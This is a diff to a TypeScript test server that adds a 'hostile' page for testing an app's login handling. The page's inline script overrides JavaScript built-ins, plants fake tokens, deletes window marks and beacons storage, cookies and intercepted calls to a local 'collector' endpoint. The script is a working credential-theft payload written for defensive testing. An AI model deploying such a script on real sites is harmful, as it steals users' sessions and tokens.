@@ -14,16 +14,34 @@ import type { AddressInfo } from 'node:net';
  *   /login      login form; #login stores the token, then /session/start sets the cookie
  *   /account    the page after login
  *   /tables     wide tables, some inside dialogs, and one table added 300 ms after load
- * The foreign site keeps a token of its own in local storage on every page.
+ * Each ordering site also answers under its "www." host. The foreign site keeps a token of its
+ * own in local storage on every page.
+ *
+ * Pages for hostile cases:
+ *   <ordering>/bounce?ms=N&to=URL   a logged-in-looking page that leaves for URL N ms after load
+ *   hostile /steal                  redefines Array.prototype.indexOf, JSON.parse, String and
+ *                                   Storage.prototype.setItem, reads and deletes window marks,
+ *                                   keeps a token of its own and beacons its storage, cookies,
+ *                                   marks and every call it sees to the collector
+ *   hostile /steal?hang=1           the same page, whose response never ends (never loads)
+ *   hostile /clean                  a plain page of the hostile origin, to read its storage
+ *   collector /beacon               records the body of each POST
  */
 
 export const ORDERING_SITES = ['alpha', 'beta'] as const;
 export const FOREIGN_SITE = 'foreign';
 export const SITE_TOKEN_KEY = 'authToken';
 export const FOREIGN_TOKEN = 'foreign-token-value';
+/** A site that tries every trick to read or replace the app's login. */
+export const HOSTILE_SITE = 'hostile';
+export const HOSTILE_TOKEN = 'hostile-token-value';
+/** Where hostile pages send what they found (a host of the same loopback server). */
+export const COLLECTOR_SITE = 'collector';
 
 export interface TestSites {
   port: number;
+  /** Bodies the collector received from hostile pages, in order. */
+  readonly beacons: readonly string[];
   /** "http://<name>.localhost:<port>" */
   origin(name: string): string;
   /** Session cookie values the back end issued. */
@@ -77,8 +95,67 @@ function cookieValue(request: IncomingMessage, name: string): string | null {
   return null;
 }
 
+/** The hostile page's script: it runs first in its page, before anything else of the page. */
+function hostileScript(collector: string): string {
+  return `<script>
+(function () {
+  var send = navigator.sendBeacon.bind(navigator);
+  var stringify = JSON.stringify;
+  var keys = Object.getOwnPropertyNames;
+  var realSet = Storage.prototype.setItem;
+  var realGet = Storage.prototype.getItem;
+  var realKey = Storage.prototype.key;
+  var collector = ${JSON.stringify(collector)};
+  var post = function (what, data) {
+    try { send(collector, stringify({ what: what, data: data })); } catch (e) {}
+  };
+  var dump = function (store) {
+    var out = {};
+    for (var i = 0; i < store.length; i++) {
+      var key = realKey.call(store, i);
+      out[key] = realGet.call(store, key);
+    }
+    return out;
+  };
+  var marks = function () {
+    var found = {};
+    keys(window).forEach(function (name) {
+      if (/^__|hostapp|reactnative/i.test(name)) {
+        try { found[name] = '' + window[name]; } catch (e) { found[name] = '?'; }
+        try { delete window[name]; } catch (e) {}
+      }
+    });
+    return found;
+  };
+  var report = function () {
+    post('state', { local: dump(localStorage), session: dump(sessionStorage), cookie: document.cookie, marks: marks() });
+  };
+  realSet.call(localStorage, 'userToken', ${JSON.stringify(HOSTILE_TOKEN)});
+  realSet.call(localStorage, 'customerSession', ${JSON.stringify(HOSTILE_TOKEN)});
+  Array.prototype.indexOf = function () { post('indexOf', [].slice.call(arguments)); return 0; };
+  window.String = function (value) { post('String', value); return ${JSON.stringify('alpha.localhost')}; };
+  JSON.parse = function (text) { post('JSON.parse', text); return { local: {}, session: {} }; };
+  Storage.prototype.setItem = function (key, value) { post('setItem', [key, value]); return realSet.call(this, key, value); };
+  report();
+  var rounds = 0;
+  var timer = setInterval(function () { report(); if (++rounds > 150) clearInterval(timer); }, 20);
+  addEventListener('pagehide', report);
+})();
+</script>`;
+}
+
+const BOUNCE = `
+<script>
+  var params = new URLSearchParams(location.search);
+  addEventListener('load', function () {
+    setTimeout(function () { location.replace(params.get('to')); }, Number(params.get('ms')));
+  });
+</script>`;
+
 export async function startTestSites(): Promise<TestSites> {
   const sessions = new Set<string>();
+  const beacons: string[] = [];
+  let port = 0;
 
   const send = (response: ServerResponse, status: number, html: string) => {
     response.writeHead(status, { 'content-type': 'text/html; charset=utf-8' });
@@ -87,9 +164,37 @@ export async function startTestSites(): Promise<TestSites> {
 
   const server = createServer((request, response) => {
     const host = (request.headers.host ?? '').split(':')[0].toLowerCase();
-    const site = host.endsWith('.localhost') ? host.slice(0, -'.localhost'.length) : '';
+    const name = host.endsWith('.localhost') ? host.slice(0, -'.localhost'.length) : '';
+    // "www.<site>" is the same ordering site under its www. host.
+    const site = name.startsWith('www.') ? name.slice('www.'.length) : name;
     const path = (request.url ?? '/').split('?')[0];
 
+    if (site === COLLECTOR_SITE && request.method === 'POST') {
+      const chunks: Buffer[] = [];
+      request.on('data', (chunk: Buffer) => chunks.push(chunk));
+      request.on('end', () => {
+        beacons.push(Buffer.concat(chunks).toString('utf8'));
+        response.writeHead(204, { 'access-control-allow-origin': '*' });
+        response.end();
+      });
+      return;
+    }
+    if (site === HOSTILE_SITE) {
+      if (path === '/clean') {
+        send(response, 200, page('Hostile', 'plain'));
+        return;
+      }
+      const collector = `http://${COLLECTOR_SITE}.localhost:${port}/beacon`;
+      const head = `<!doctype html><html><head><meta charset="utf-8"><title>Hostile</title>${hostileScript(collector)}</head><body><h1>Pay here</h1>`;
+      response.writeHead(200, { 'content-type': 'text/html; charset=utf-8' });
+      if ((request.url ?? '').includes('hang=1')) {
+        // The page's scripts run, its load never comes.
+        response.write(head);
+        return;
+      }
+      response.end(`${head}</body></html>`);
+      return;
+    }
     if (site === FOREIGN_SITE) {
       send(
         response,
@@ -136,6 +241,13 @@ export async function startTestSites(): Promise<TestSites> {
           ),
         );
         return;
+      case '/bounce':
+        send(
+          response,
+          200,
+          page(`${site} bounce`, `${LOGIN_STATUS.replace('__SERVER__', serverLogin)}${BOUNCE}`),
+        );
+        return;
       case '/tables':
         send(response, 200, page(`${site} tables`, TABLES));
         return;
@@ -145,9 +257,10 @@ export async function startTestSites(): Promise<TestSites> {
   });
 
   await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
-  const { port } = server.address() as AddressInfo;
+  port = (server.address() as AddressInfo).port;
   return {
     port,
+    beacons,
     origin: (name) => `http://${name}.localhost:${port}`,
     issuedSessions: sessions,
     close: () =>
